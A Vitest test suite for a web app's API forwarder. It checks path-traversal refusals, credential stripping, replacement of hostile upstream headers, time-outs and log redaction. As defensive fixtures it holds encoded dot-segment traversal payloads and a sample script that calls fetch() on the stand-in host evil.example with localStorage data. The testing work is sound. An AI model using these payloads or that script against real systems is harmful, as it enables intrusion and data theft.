// The app server's forwarder, driven with raw request targets (node:http sends `path` as given, so
// dot segments and encodings arrive exactly as an attacker would type them) against a recording
// upstream on 127.0.0.1 that stands in for the provider's API.

import http from 'node:http';
import { mkdir, mkdtemp, rm, writeFile } from 'node:fs/promises';
import os from 'node:os';
import path from 'node:path';
import type { AddressInfo } from 'node:net';
import { afterAll, beforeAll, beforeEach, describe, expect, it } from 'vitest';
import { serveApp } from '../../scripts/serve.mjs';

/**
 * One request as the upstream saw it, recorded once its body has been read to the end. Tests
 * compare it with what they sent, and an empty list stands for a call that was not forwarded.
 */
interface Received {
  method: string;
  url: string;
  headers: http.IncomingHttpHeaders;
  body: string;
}

/**
 * A response that arrived whole. One that breaks off halfway makes send() reject instead.
 */
interface Reply {
  status: number;
  headers: http.IncomingHttpHeaders;
  body: string;
}

type Served = Awaited<ReturnType<typeof serveApp>>;

const KEY = 'private_k3y+with/odd=chars';
/**
 * Built so that any decoding and re-encoding on the way shows. The key's plus, slash and equals
 * sign travel as %2B, %2F and %3D, and the note holds a bare plus beside a %20, which a form
 * encoder would write back as two plus signs.
 */
const QUERY = `?veid=123456&api_key=${encodeURIComponent(KEY)}&note=a+b%20c`;

// What an upstream (or anything between it and this server) might answer: a page with a script of
// its own, a policy that allows it, and headers that act on whichever origin serves them.
const HOSTILE_PAGE = '<!doctype html><script>fetch("https://evil.example/?" + localStorage.length)</script>';
/**
 * The type, policy, sniffing, framing and referrer values differ from those the app sets, so one
 * that slips through fails the comparison instead of passing by chance.
 */
const HOSTILE_HEADERS: http.OutgoingHttpHeaders = {
  'Content-Type': 'text/html; charset=iso-8859-1',
  'Content-Security-Policy': "script-src 'unsafe-inline' *",
  'X-Content-Type-Options': 'sniff-away',
  'X-Frame-Options': 'ALLOWALL',
  'Referrer-Policy': 'unsafe-url',
  'Access-Control-Allow-Origin': '*',
  'Access-Control-Allow-Credentials': 'true',
  'Access-Control-Expose-Headers': '*',
  'Set-Cookie': 'upstream=1; Path=/',
  Location: 'https://evil.example/',
  Refresh: '0; url=https://evil.example/',
  Link: '<https://evil.example/x.js>; rel=preload; as=script',
  'Clear-Site-Data': '"storage"',
  'Cache-Control': 'no-store',
};

/** The page policy of the stand-in build; every file it serves must carry it. */
const PAGE_POLICY = "default-src 'none'; script-src 'self'; connect-src 'self'; worker-src 'self'";

/**
 * An upstream that records every request; `/v1/hang` never answers, `/v1/stall` stops halfway
 * through its body, `/v1/nosuchcall` answers a hostile page and `?charset=` names the reply's charset.
 */
async function startUpstream(): Promise<{ url: string; received: Received[]; close(): Promise<void> }> {
  const received: Received[] = [];
  const server = http.createServer((req, res) => {
    const chunks: Buffer[] = [];
    req.on('data', (chunk: Buffer) => chunks.push(chunk));
    req.on('end', () => {
      // Recorded before the path is looked at, so calls that hang or stall are counted as well.
      received.push({ method: req.method ?? '', url: req.url ?? '', headers: req.headers, body: Buffer.concat(chunks).toString('utf8') });
      if (req.url?.startsWith('/v1/hang')) return;
      if (req.url?.startsWith('/v1/stall')) {
        // The status and half a body, then nothing.
        res.writeHead(200, { 'Content-Type': 'application/json' });
        // No length was announced, so Node sends the body in chunks, and the missing last chunk is
        // what tells the receiver that the reply is incomplete.
        res.write('{"error":');
        return;
      }
      if (req.url?.startsWith('/v1/nosuchcall')) {
        res.writeHead(404, HOSTILE_HEADERS);
        res.end(req.method === 'HEAD' ? undefined : HOSTILE_PAGE);
        return;
      }
      // An absent parameter gives undefined and `charset=` gives an empty string. Only the first
      // falls through to the ordinary reply; the second is answered as text/plain with no charset
      // at all.
      const charsetParam = /[?&]charset=([^&]*)/.exec(req.url ?? '')?.[1];
      if (charsetParam !== undefined) {
        const charset = decodeURIComponent(charsetParam);
        res.writeHead(200, { 'Content-Type': charset === '' ? 'text/plain' : `text/html; charset=${charset}` });
        res.end('{"error":0}');
        return;
      }
      // Echoes the target as received, so a test can check the forwarded query from the reply too.
      // The cookie and X-Upstream are there to be dropped on the way back.
      const body = JSON.stringify({ error: 0, seen: req.url });
      res.writeHead(200, { 'Content-Type': 'application/json', 'Content-Length': Buffer.byteLength(body), 'Set-Cookie': 'upstream=1', 'X-Upstream': 'yes' });
      res.end(req.method === 'HEAD' ? undefined : body);
    });
  });
  // Port 0 lets the system pick a free port, which can be read only once the server is listening.
  await new Promise<void>((resolve) => server.listen(0, '127.0.0.1', resolve));
  const { port } = server.address() as AddressInfo;
  return {
    url: `http://127.0.0.1:${port}`,
    received,
    close: () =>
      new Promise<void>((resolve) => {
        // Closing waits for open connections, and a hung or stalled call would hold it for good.
        // So the server first stops accepting, then cuts what is left.
        server.close(() => resolve());
        server.closeAllConnections();
      }),
  };
}

/** Sends `target` exactly as written. */
function send(base: string, method: string, target: string, headers: http.OutgoingHttpHeaders = {}, body?: string): Promise<Reply> {
  // Only the port is taken from the base address. The target is never joined to it, because URL
  // parsing would resolve the dot segments that the tests need to send.
  const { port } = new URL(base);
  // Node frames a body of GET, DELETE or OPTIONS only when told its length.
  const framed = body === undefined ? headers : { ...headers, 'content-length': Buffer.byteLength(body) };
  return new Promise((resolve, reject) => {
    // With agent set to false each request gets a connection of its own, so no test inherits a
    // socket from an earlier one.
    const req = http.request({ host: '127.0.0.1', port: Number(port), method, path: target, headers: framed, agent: false }, (res) => {
      const chunks: Buffer[] = [];
      res.on('data', (chunk: Buffer) => chunks.push(chunk));
      res.on('end', () => resolve({ status: res.statusCode ?? 0, headers: res.headers, body: Buffer.concat(chunks).toString('utf8') }));
      // Fires when the connection breaks after the status has arrived; the handler on the request
      // covers failures before that.
      res.on('error', reject);
    });
    req.on('error', reject);
    req.end(body);
  });
}

let outDir: string;

beforeAll(async () => {
  // A stand-in for the built app: enough for the preview server to serve pages beside the forwarder.
  outDir = await mkdtemp(path.join(os.tmpdir(), 'corvalis-serve-'));
  // The title is a marker: a reply containing "app page" came from the page server and not from
  // the forwarder.
  await writeFile(path.join(outDir, 'index.html'), `<!doctype html><meta http-equiv="Content-Security-Policy" content="${PAGE_POLICY}"><title>app page</title>`);
  await mkdir(path.join(outDir, 'assets'));
  await writeFile(path.join(outDir, 'assets', 'usage_reply.worker-abc123.js'), 'self.onmessage = () => {};');
});
afterAll(async () => {
  await rm(outDir, { recursive: true, force: true });
});

describe('the app server in front of a working upstream', () => {
  let upstream: Awaited<ReturnType<typeof startUpstream>>;
  let app: Served;
  const log: string[] = [];

  beforeAll(async () => {
    upstream = await startUpstream();
    // The 300 ms time-out keeps the tests of silent and stalled calls short. With port 0 the real
    // address is known only from app.url.
    app = await serveApp({
      host: '127.0.0.1',
      port: 0,
      upstream: upstream.url,
      upstreamTimeoutMs: 300,
      build: false,
      outDir,
      quiet: true,
      onLog: (_type, line) => log.push(line),
    });
  });
  afterAll(async () => {
    // If the set-up failed halfway, app is still undefined; the optional call lets the upstream be
    // closed all the same.
    await app?.close();
    await upstream?.close();
  });
  beforeEach(() => {
    // Both arrays are emptied in place, because the upstream and the onLog callback hold on to
    // these very objects.
    upstream.received.length = 0;
    log.length = 0;
  });

  // Covers dot segments written plainly, encoded in either case, encoded twice, and with encoded
  // slashes or backslashes; then a prefix in capitals, a NUL, a semicolon, a broken escape, and
  // the prefix with no call name after it.
  it.each([
    '/v1/../__sim/servers',
    '/v1/%2e%2e/__sim/servers',
    '/v1/%2E%2E/__sim/log',
    '/v1/.%2e/__sim/faults',
    '/v1/..%2f..%2f__sim/servers',
    '/v1/..%2F__sim/log',
    '/v1/%252e%252e/__sim/servers',
    '/v1/..\\__sim\\servers',
    '/v1\\..\\__sim/servers',
    '/v1/%5c..%5c__sim/servers',
    '/V1/../__sim/servers',
    '/v1/getServiceInfo%00',
    '/v1/getServiceInfo;x=1',
    '/v1/%zz',
    '/v1/',
    '/v1',
  ])('refuses %s with 404 and reaches nothing', async (rawPath) => {
    const reply = await send(app.url, 'GET', `${rawPath}${QUERY}`);
    expect(reply.status).toBe(404);
    // A 404 alone would not show who answered. Had the target fallen through to the page server,
    // the body could have been the app page.
    expect(reply.body).not.toContain('app page');
    expect(upstream.received).toEqual([]);
    expect(log.join('\n')).not.toContain('api_key');
  });

  it('leaves targets outside /v1/ to the page server, never to the upstream', async () => {
    // The last one is an absolute-form target naming the upstream itself.
    for (const target of ['/assets/../__sim/servers', '/%2e%2e/__sim/servers', `${upstream.url}/__sim/servers${QUERY}`]) {
      // The replies are ignored on purpose: whatever the page server makes of these targets, the
      // one rule is that the upstream sees none of them.
      await send(app.url, 'GET', target);
    }
    expect(upstream.received).toEqual([]);
  });

  it.each(['POST', 'PUT', 'PATCH', 'DELETE', 'OPTIONS'])('answers %s to a provider call with 405 and Allow: GET, HEAD', async (method) => {
    // The path is one that GET gets through with, so the method alone causes the refusal. The form
    // body checks that a payload does not change that.
    const reply = await send(app.url, method, `/v1/getServiceInfo${QUERY}`, { 'content-type': 'application/x-www-form-urlencoded' }, 'veid=1');
    expect(reply.status).toBe(405);
    expect(reply.headers.allow).toBe('GET, HEAD');
    expect(upstream.received).toEqual([]);
  });

  it('forwards a GET call with its query intact, and none of the page origin\'s credentials', async () => {
    // A GET may carry a body, so this one does: its veid=999 contradicts the query's 123456 and
    // must not reach the upstream, nor may the headers that describe it.
    const reply = await send(
      app.url,
      'GET',
      `/v1/getServiceInfo${QUERY}`,
      {
        cookie: 'session=page-cookie',
        authorization: 'Basic cGFnZTpzZWNyZXQ=',
        referer: 'http://127.0.0.1/bwg/panel?veid=123456',
        origin: 'http://127.0.0.1',
        accept: 'application/json',
        'content-type': 'application/x-www-form-urlencoded',
      },
      'veid=999',
    );

    expect(reply.status).toBe(200);
    expect(JSON.parse(reply.body)).toEqual({ error: 0, seen: `/v1/getServiceInfo${QUERY}` });
    expect(reply.headers['content-type']).toBe('application/json');
    // The length is compared with the bytes that arrived, so a body altered on the way without a
    // new length would fail here.
    expect(reply.headers['content-length']).toBe(String(Buffer.byteLength(reply.body)));
    expect(reply.headers['x-upstream']).toBeUndefined();
    expect(reply.headers['set-cookie']).toBeUndefined();

    expect(upstream.received).toHaveLength(1);
    const [call] = upstream.received;
    expect(call).toMatchObject({ method: 'GET', url: `/v1/getServiceInfo${QUERY}`, body: '' });
    // The Host header must name the upstream, not the app server that the request was addressed
    // to.
    expect(call.headers.host).toBe(new URL(upstream.url).host);
    expect(call.headers.accept).toBe('application/json');
    for (const name of ['cookie', 'authorization', 'referer', 'origin', 'content-type', 'content-length']) {
      expect(call.headers[name], name).toBeUndefined();
    }
  });

  // These differ from the refused forms in that they still name a call under /v1/ once tidied. For
  // example, /v1/snapshot/../getServiceInfo drops one segment and stays inside, and %67 is simply
  // the letter g.
  it.each([
    ['/v1/snapshot/list', '/v1/snapshot/list'],
    ['/v1/./getServiceInfo', '/v1/getServiceInfo'],
    ['/v1/snapshot/../getServiceInfo', '/v1/getServiceInfo'],
    ['/v1//snapshot//list', '/v1/snapshot/list'],
    ['/v1/%67etServiceInfo', '/v1/getServiceInfo'],
  ])('sends %s upstream as %s', async (rawPath, sent) => {
    const reply = await send(app.url, 'GET', `${rawPath}${QUERY}`);
    expect(reply.status).toBe(200);
    // Comparing the whole list also proves that exactly one call went out, with the query
    // untouched although the path was rewritten.
    expect(upstream.received.map((r) => r.url)).toEqual([`${sent}${QUERY}`]);
  });

  it.each(['GET', 'HEAD'])('hands an upstream page to %s as JSON data under the app\'s headers, its own dropped', async (method) => {
    const reply = await send(app.url, method, `/v1/nosuchcall${QUERY}`);
    // The upstream's own status is kept; only the headers around the body change.
    expect(reply.status).toBe(404);
    // The body still reaches the page, which reports it as a reply it cannot read.
    expect(reply.body).toBe(method === 'GET' ? HOSTILE_PAGE : '');
    expect(reply.headers).toMatchObject({
      'content-type': 'application/json',
      'content-security-policy': "default-src 'none'; sandbox",
      'x-content-type-options': 'nosniff',
      'x-frame-options': 'DENY',
      'referrer-policy': 'no-referrer',
      'cache-control': 'no-store',
    });
    for (const name of ['access-control-allow-origin', 'access-control-allow-credentials', 'access-control-expose-headers', 'set-cookie', 'location', 'refresh', 'link', 'clear-site-data']) {
      expect(reply.headers[name], name).toBeUndefined();
    }
  });

  // Case, quotes and a missing hyphen do not matter: all three spellings of UTF-8 come out as one.
  // Any other charset, or none, leaves a bare application/json, never the upstream's text/html.
  it.each([
    ['utf-8', 'application/json; charset=utf-8'],
    ['UTF8', 'application/json; charset=utf-8'],
    ['"UTF-8"', 'application/json; charset=utf-8'],
    ['gbk', 'application/json'],
    ['', 'application/json'],
  ])('keeps an upstream charset of %j only when it is UTF-8: %s', async (charset, type) => {
    // The charset rides in the query, so the upstream reads it from the forwarded target. The
    // quoted form travels as %22UTF-8%22 and is decoded there.
    const reply = await send(app.url, 'GET', `/v1/getServiceInfo${QUERY}&charset=${encodeURIComponent(charset)}`);
    expect(reply.headers['content-type']).toBe(type);
  });

  it('fences its own refusals like a provider reply', async () => {
    // The path resolves to /x, outside the prefix, so this 404 is the forwarder's own. Its body is
    // a JSON string, which is why it is parsed before the comparison.
    const reply = await send(app.url, 'GET', `/v1/../x${QUERY}`);
    expect(reply.status).toBe(404);
    expect(JSON.parse(reply.body)).toBe('Not found');
    expect(reply.headers).toMatchObject({ 'content-type': 'application/json; charset=utf-8', 'content-security-policy': "default-src 'none'; sandbox" });
  });

  it('forwards HEAD as HEAD', async () => {
    const reply = await send(app.url, 'HEAD', `/v1/getServiceInfo${QUERY}`);
    expect(reply.status).toBe(200);
    // The upstream has to see HEAD itself; a forwarder that fetched with GET and threw the body
    // away would also answer 200.
    expect(upstream.received.map((r) => `${r.method} ${r.url}`)).toEqual([`HEAD /v1/getServiceInfo${QUERY}`]);
  });

  it('answers 504 when the upstream stays silent past the time-out, in one line without the query', async () => {
    const started = Date.now();
    const reply = await send(app.url, 'GET', `/v1/hang${QUERY}`);
    expect(reply.status).toBe(504);
    // The bound sits 10 ms under the time-out, since timers and the wall clock may round
    // differently.
    expect(Date.now() - started).toBeGreaterThanOrEqual(290);
    expect(upstream.received).toHaveLength(1);
    expect(log).toHaveLength(1);
    expect(log[0]).toContain('/v1/hang');
    expect(log[0]).toContain('(answered 504)');
    expect(log[0]).not.toMatch(/[?\n]|api_key/);
  });

  it('says a reply was cut short, not answered 504, when the time-out falls after its status', async () => {
    // Either outcome is allowed, so a rejection is turned into a value and the checks on the log
    // run in both cases.
    const reply = await send(app.url, 'GET', `/v1/stall${QUERY}`).catch((error: Error) => error);
    // The page gets the upstream's 200 and a body that ends early, or a reset connection.
    if (!(reply instanceof Error)) expect(reply).toMatchObject({ status: 200, body: '{"error":' });
    expect(log).toHaveLength(1);
    // The pattern is anchored at the end, so the note about the cut must close the line.
    expect(log[0]).toMatch(/\/v1\/stall .*\(reply cut short\)$/);
    expect(log[0]).not.toContain('504');
  });

  // No file is called /bwg/home, so that target is answered with index.html, as a reload of an app
  // route needs. The worker script is a real file and must carry the same headers.
  it.each(['/bwg/home?veid=123456', '/assets/usage_reply.worker-abc123.js'])('serves %s under the whole page policy and the security headers', async (target) => {
    const reply = await send(app.url, 'GET', target);
    expect(reply.status).toBe(200);
    // The header repeats the policy from the page's meta tag and adds frame-ancestors, which
    // browsers ignore in a meta tag.
    expect(reply.headers).toMatchObject({
      'content-security-policy': `${PAGE_POLICY}; frame-ancestors 'none'`,
      'x-frame-options': 'DENY',
      'x-content-type-options': 'nosniff',
      'referrer-policy': 'no-referrer',
    });
    expect(upstream.received).toEqual([]);
  });
});

describe('the app server\'s connections to the upstream', () => {
  it('are given up before the upstream would close them as idle, so that no call goes out on one it is closing', async () => {
    // An upstream that keeps an idle connection 3 s, and says so (Keep-Alive: timeout=3).
    const upstreamServer = http.createServer((_req, res) => res.end('{"error":0}'));
    upstreamServer.keepAliveTimeout = 3_000;
    let openedAt = 0;
    let closedAfterMs: number | undefined;
    upstreamServer.on('connection', (socket) => {
      openedAt = Date.now();
      // Measured at the upstream's end of the socket. The value stays undefined while the
      // connection is open, which is what the poll below waits on.
      socket.on('close', () => (closedAfterMs = Date.now() - openedAt));
    });
    await new Promise<void>((resolve) => upstreamServer.listen(0, '127.0.0.1', resolve));
    const { port } = upstreamServer.address() as AddressInfo;
    const app = await serveApp({ host: '127.0.0.1', port: 0, upstream: `http://127.0.0.1:${port}`, build: false, outDir, quiet: true });
    try {
      // One finished call is enough: it opens the connection and leaves it idle, which starts the
      // wait.
      expect((await send(app.url, 'GET', `/v1/getServiceInfo${QUERY}`)).status).toBe(200);
      // The poll runs past the 3 s mark, so a connection held too long can still be seen to close
      // and then fails the bound below.
      await expect.poll(() => closedAfterMs, { timeout: 4_000, interval: 50 }).toBeDefined();
      // The forwarder closed it a second ahead of the upstream's time-out.
      expect(closedAfterMs).toBeLessThan(2_700);
    } finally {
      // Runs after a failed check too; otherwise the two servers would stay open behind the test.
      await app.close();
      await new Promise<void>((resolve) => {
        upstreamServer.close(() => resolve());
        upstreamServer.closeAllConnections();
      });
    }
  });
});

describe('the app server in front of an upstream that refuses connections', () => {
  let app: Served;
  const log: string[] = [];

  beforeAll(async () => {
    // A port that was just free and is closed again: connecting to it is refused.
    const probe = http.createServer();
    // The probe has to be listening before its port can be read, and fully closed before the app
    // server is pointed at that port.
    await new Promise<void>((resolve) => probe.listen(0, '127.0.0.1', resolve));
    const { port } = probe.address() as AddressInfo;
    await new Promise<void>((resolve) => probe.close(() => resolve()));
    app = await serveApp({
      host: '127.0.0.1',
      port: 0,
      upstream: `http://127.0.0.1:${port}`,
      build: false,
      outDir,
      quiet: true,
      onLog: (_type, line) => log.push(line),
    });
  });
  afterAll(async () => {
    await app?.close();
  });

  it('answers 502 and logs one line naming the call, without query or stack', async () => {
    const reply = await send(app.url, 'GET', `/v1/getServiceInfo${QUERY}`);
    expect(reply.status).toBe(502);
    expect(log).toHaveLength(1);
    // The line must hold the method, the path and the system's error code, enough to tell a
    // refused connection from a time-out.
    expect(log[0]).toMatch(/GET \/v1\/getServiceInfo .*ECONNREFUSED/);
    // The last alternative matches the "at " that begins each frame of a stack trace.
    expect(log[0]).not.toMatch(/[?\n]|api_key|\bat /);
  });
});
